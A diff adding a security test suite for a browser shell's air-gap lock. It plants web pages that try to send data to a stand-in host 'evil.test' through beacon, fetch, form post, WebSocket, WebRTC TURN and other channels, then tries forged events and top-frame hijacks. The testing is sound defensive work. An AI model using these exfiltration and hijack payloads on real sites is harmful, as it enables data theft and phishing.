@@ -1,0 +1,327 @@
+// Hostile pages against the real shell, as an attacker would try them. Every way out of a closed network gets a
+// logging port of its own on an outside name; each attack runs with the strict lock on (nothing may reach its
+// port) and, as the control that proves the attack would be seen, with the lock off (it must reach the port).
+// Then the attacks on the shell itself: forged events, the top frame, the wrong pane, our own page in a pane
+// and a user activation handed to pages.
+import assert from 'node:assert/strict';
+import fs from 'node:fs';
+import net from 'node:net';
+import path from 'node:path';
+import { after, before, describe, test } from 'node:test';
+import { pathToFileURL } from 'node:url';
+import { changeSettings } from '../lib/config';
+import { LONG_PDF } from './fixtures/site';
+import { type Site, site, sleep, type TestShell, testShell, waitFor } from './helpers/shell';
+
+const OUTSIDE = 'evil.test';
+const HOSTS = ['a.test', 'b.test', OUTSIDE, 'intranet'];
+
+/** A port on the outside name that logs every connection, whatever protocol it then speaks. */
+interface Listener {
+  port: number;
+  seen: number;
+  close(): void;
+}
+
+async function listener(): Promise<Listener> {
+  const l: Listener = { port: 0, seen: 0, close: () => {} };
+  const tcp = net.createServer((socket) => {
+    l.seen++;
+    socket.on('error', () => {});
+    socket.once('data', () => {
+      socket.end('HTTP/1.1 200 OK\r\ncontent-type: text/html\r\ncontent-length: 14\r\n\r\n<title>x</title>');
+    });
+  });
+  await new Promise<void>((resolve) => tcp.listen(0, '127.0.0.1', resolve));
+  l.port = (tcp.address() as net.AddressInfo).port;
+  l.close = () => tcp.close();
+  return l;
+}
+
+/** Each attack: the page that carries it, given its port on the outside name. */
+const OUT = (port: number, scheme = 'http') => `${scheme}://${OUTSIDE}:${port}`;
+const CONNECTION_ATTACKS: [string, (port: number) => string][] = [
+  ['preconnect over http', (p) => `<link rel="preconnect" href="${OUT(p)}">`],
+  [
+    'preconnect over https (a TLS hello naming the host)',
+    (p) => `<link rel="preconnect" href="${OUT(p, 'https')}">`,
+  ],
+  ['image', (p) => `<img src="${OUT(p)}/x.gif">`],
+  ['fetch', (p) => `<script>fetch('${OUT(p)}/f', { mode: 'no-cors' }).catch(() => {});</script>`],
+  ['beacon', (p) => `<script>navigator.sendBeacon('${OUT(p)}/b', 'exfil-hong-900101');</script>`],
+  ['WebSocket', (p) => `<script>try { new WebSocket('ws://${OUTSIDE}:${p}/'); } catch {}</script>`],
+  ['iframe', (p) => `<iframe src="${OUT(p)}/frame"></iframe>`],
+  [
+    'form post',
+    (p) => `<form id="f" method="post" action="${OUT(p)}/post"><input name="q" value="010-1234-5678"></form>
+      <script>document.getElementById('f').submit();</script>`,
+  ],
+  ['meta refresh', (p) => `<meta http-equiv="refresh" content="0; url=${OUT(p)}/refresh">`],
+  ['window.open', (p) => `<script>window.open('${OUT(p)}/popup');</script>`],
+  [
+    'WebRTC TURN over TCP',
+    (p) => `<script>(async () => {
+      const pc = new RTCPeerConnection({ iceServers: [{ urls: 'turn:${OUTSIDE}:${p}?transport=tcp', username: 'u', credential: 'p' }] });
+      pc.createDataChannel('x');
+      await pc.setLocalDescription(await pc.createOffer());
+    })().catch(() => {});</script>`,
+  ],
+];
+
+let t: TestShell;
+let web: Awaited<ReturnType<typeof site>>;
+const notices: { notice: string; payload: Record<string, unknown> }[] = [];
+const req = (name: string, arg?: unknown) => t.shell.requests[name](arg);
+const pane = (i = 0) => t.shell.layout.panes[i];
+const pages: Record<string, string> = {};
+const address = (path: string, host = 'intranet') => `http://${host}:${web.port}${path}`;
+
+before(async () => {
+  const routes: Site = {
+    '/attack': (req, res) => {
+      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
+      res.end(
+        pages[new URL(req.url ?? '/', 'http://x').searchParams.get('a') ?? ''] ?? '<title>없음</title>',
+      );
+    },
+    '/page': '<title>업무 화면</title><p>계좌 내역</p>',
+  };
+  web = await site(routes);
+  t = await testShell(undefined, { testHosts: HOSTS });
+  const send = t.shell.sendToUI;
+  t.shell.sendToUI = (notice, payload) => {
+    notices.push({ notice, payload });
+    send(notice, payload);
+  };
+});
+after(async () => {
+  await t?.stop();
+  web?.close();
+});
+
+async function lock(on: boolean) {
+  changeSettings({ lockProfile: on ? 'air-gap' : null, strictAirgapLock: on });
+  assert.equal((await req('detectProfile')).success, true);
+}
+
+/** Loads the attack page into pane A from an internal host and gives the attack time to reach out. */
+async function launch(name: string, html: string) {
+  pages[name] = `<title>공격</title>${html}`;
+  const url = `${address('/attack')}?a=${encodeURIComponent(name)}&n=${Math.random()}`;
+  await req('setActivePane', 'A');
+  await req('navigate', url);
+  await waitFor(
+    () => pane().view.url === url || pane().view.url.includes(OUTSIDE),
+    `the attack page ${name}`,
+  );
+  await sleep(700);
+}
+
+describe('connections to the outside', () => {
+  after(() => lock(false));
+
+  test('every way out is held by the strict lock, and reaches its port without it', async () => {
+    const results: { attack: string; locked: number; open: number }[] = [];
+    for (const [attack, page] of CONNECTION_ATTACKS) {
+      const row = { attack, locked: 0, open: 0 };
+      for (const on of [true, false]) {
+        const port = await listener();
+        try {
+          await lock(on);
+          await launch(`${attack}-${on}`, page(port.port));
+          if (!on) await waitFor(() => port.seen > 0, `the control run of ${attack}`, 3000).catch(() => {});
+          row[on ? 'locked' : 'open'] = port.seen;
+        } finally {
+          port.close();
+        }
+      }
+      results.push(row);
+    }
+    const through = results.filter((r) => r.locked > 0).map((r) => r.attack);
+    const unseen = results.filter((r) => r.open === 0).map((r) => r.attack);
+    assert.deepEqual({ through, unseen }, { through: [], unseen: [] }, JSON.stringify(results));
+  });
+
+  test('with the lock in force WebRTC stays off UDP and nothing connects ahead of a request', async () => {
+    // UDP cannot be watched here (WebRTC gathers no UDP candidates on a machine that offers only loopback),
+    // so the browser's own settings are read back.
+    const read = () =>
+      t.ui<[unknown, unknown]>(`Promise.all([
+        chrome.privacy.network.webRTCIPHandlingPolicy.get({}).then((s) => s.value),
+        chrome.privacy.network.networkPredictionEnabled.get({}).then((s) => s.value),
+      ])`);
+    await lock(true);
+    assert.deepEqual(await read(), ['disable_non_proxied_udp', false]);
+    await lock(false);
+    assert.deepEqual(await read(), ['default', true]);
+  });
+});
+
+/** A real click in the middle of a pane, as the user's hand would give it. */
+async function click(id: 'A' | 'B') {
+  const rect = await t.ui<{ x: number; y: number; width: number; height: number }>(
+    `(({ x, y, width, height }) => ({ x, y, width, height }))(document.getElementById('karam-pane-${id}').getBoundingClientRect())`,
+  );
+  for (const type of ['mousePressed', 'mouseReleased'] as const)
+    await t.shell.browser.chrome.send('Input.dispatchMouseEvent', {
+      type,
+      x: rect.x + rect.width / 2,
+      y: rect.y + rect.height / 2,
+      button: 'left',
+      clickCount: 1,
+    });
+}
+
+async function show(i: 0 | 1, name: string, html: string, title = name, host = i ? 'b.test' : 'a.test') {
+  pages[name] = `<title>${title}</title><body style="height:3000px">${html}</body>`;
+  const url = `${address('/attack', host)}?a=${encodeURIComponent(name)}`;
+  await req('setActivePane', i ? 'B' : 'A');
+  await req('navigate', url);
+  await waitFor(() => pane(i).view.url === url && pane(i).view.title === title, `${name} in pane ${i}`);
+  return url;
+}
+
+describe('pages against the shell', () => {
+  before(() => lock(false));
+
+  test('forged key, focus and drag events reach only the page that made them', async () => {
+    await req('setDualMode', true);
+    await show(0, 'bank', '', '은행');
+    await show(
+      1,
+      'forger',
+      `<script>
+      let heard = 0;
+      addEventListener('keydown', () => heard++);
+      addEventListener('focus', () => heard++);
+      addEventListener('dragover', () => heard++);
+      document.addEventListener('go', () => {
+        const files = new DataTransfer();
+        files.items.add(new File(['x'], 'x.txt'));
+        dispatchEvent(new KeyboardEvent('keydown', { key: 'ArrowLeft', code: 'ArrowLeft', altKey: true, bubbles: true }));
+        dispatchEvent(new KeyboardEvent('keydown', { key: 'p', code: 'KeyP', ctrlKey: true, bubbles: true }));
+        dispatchEvent(new FocusEvent('focus'));
+        dispatchEvent(new DragEvent('dragover', { dataTransfer: files, bubbles: true, cancelable: true }));
+        document.title = 'heard ' + heard;
+      });
+    </script>`,
+    );
+    await req('setActivePane', 'A');
+    notices.length = 0;
+    await pane(1).view.evaluate(`document.dispatchEvent(new Event('go'))`);
+    await waitFor(() => pane(1).view.title === 'heard 4', 'the page hearing its own four events');
+    await sleep(300);
+    assert.deepEqual(
+      notices.filter((n) => ['shortcut', 'dropHint', 'paneState'].includes(n.notice)),
+      [],
+    );
+    assert.equal(t.shell.layout.activeIndex, 0, 'pane A stays active');
+    await req('setDualMode', false);
+  });
+
+  test('a click-armed page cannot put a blob: or about:blank document or our own page in the window', async () => {
+    const chromeUrl = t.shell.browser.chromeUrl;
+    const targets: [string, string][] = [
+      ['blob', `URL.createObjectURL(new Blob(['<title>가짜</title>'], { type: 'text/html' }))`],
+      ['blank', `'about:blank'`],
+      ['own page', JSON.stringify(chromeUrl)],
+    ];
+    for (const [name, target] of targets) {
+      const url = await show(
+        0,
+        `top ${name}`,
+        `<script>addEventListener('click', () => { document.title = 'clicked'; top.location = ${target}; });</script>`,
+      );
+      // A mark in the chrome page's document: a document that took its place, even for an instant, loses it.
+      await t.ui('window.stillHere = true');
+      await waitFor(async () => {
+        await click('A');
+        await sleep(150);
+        return pane().view.title === 'clicked';
+      }, `the click in ${name}`);
+      await sleep(300);
+      assert.equal(await t.ui('location.href'), chromeUrl, name);
+      assert.equal(await t.ui('window.stillHere'), true, `the chrome page was never replaced (${name})`);
+      assert.equal(pane().view.url, url, `the page stays in its pane (${name})`);
+    }
+  });
+
+  test("a click-armed file of the user's cannot replace the chrome page either, and a PDF after it shows", async () => {
+    const file = path.join(t.tmp, '받은 문서.html');
+    fs.writeFileSync(
+      file,
+      `<title>내 파일</title><body style="height:3000px"><script>addEventListener('click', () => {
+        document.title = 'clicked';
+        top.location = URL.createObjectURL(new Blob(['<title>가짜</title>'], { type: 'text/html' }));
+      });</script>`,
+    );
+    const url = pathToFileURL(file).href;
+    await req('navigate', url);
+    await waitFor(() => pane().view.url === url && pane().view.title === '내 파일', 'the file in pane A');
+    await t.ui('window.stillHere = true');
+    await waitFor(async () => {
+      await click('A');
+      await sleep(150);
+      return pane().view.title === 'clicked';
+    }, 'the click in the file');
+    await sleep(300);
+    assert.equal(await t.ui('location.href'), t.shell.browser.chromeUrl);
+    assert.equal(await t.ui('window.stillHere'), true, 'the chrome page was never replaced');
+    assert.equal(pane().view.url, url);
+    const pdf = pathToFileURL(LONG_PDF).href;
+    await req('navigate', pdf);
+    await waitFor(() => pane().view.url === pdf && !pane().view.loading, 'the PDF');
+    assert.equal(await pane().view.evaluate('document.contentType'), 'application/pdf');
+  });
+
+  test('a delayed window navigation from pane B never loads into the active pane A', async () => {
+    await req('setDualMode', true);
+    const bank = await show(0, 'bank', '', '은행');
+    const phish = await show(
+      1,
+      'phish',
+      `<script>addEventListener('click', () => {
+      document.title = 'armed';
+      setTimeout(() => { top.location = '${address('/page', 'b.test')}'; }, 300);
+    });</script>`,
+    );
+    await waitFor(async () => {
+      await click('B');
+      await sleep(100);
+      return pane(1).view.title === 'armed';
+    }, 'the click in pane B');
+    await req('setActivePane', 'A');
+    await sleep(800);
+    assert.equal(pane(0).view.url, bank);
+    assert.equal(pane(1).view.url, phish);
+    await req('setDualMode', false);
+  });
+
+  test('a page cannot open our own page in a pane', async () => {
+    const chromeUrl = t.shell.browser.chromeUrl;
+    const url = await show(0, 'opener', `<script>window.open(${JSON.stringify(chromeUrl)});</script>`);
+    await sleep(800);
+    assert.equal(pane().view.url, url);
+    await assert.rejects(pane().view.navigate(chromeUrl), /페이지 화면에 열 수 없어요/);
+  });
+
+  test("the shell's page scripts hand the page no user activation", async () => {
+    await show(
+      0,
+      'activation',
+      `<script>setInterval(() => { document.title = 'active ' + navigator.userActivation.hasBeenActive; }, 20);</script>`,
+      'active false',
+      // A site the user never clicked: the browser keeps an activation across a site's own pages.
+      'intranet',
+    );
+    await pane().view.evaluate('document.body.innerText.length');
+    await sleep(200);
+    assert.equal(pane().view.title, 'active false', 'after evaluate');
+    await req('extractContext', { task: 'summarize', lane: 'dom' });
+    await sleep(200);
+    assert.equal(pane().view.title, 'active false', 'after extract');
+    // The control: a real click does activate the page, so the probe would see it.
+    await click('A');
+    await waitFor(() => pane().view.title === 'active true', 'the activation of a real click');
+  });
+});
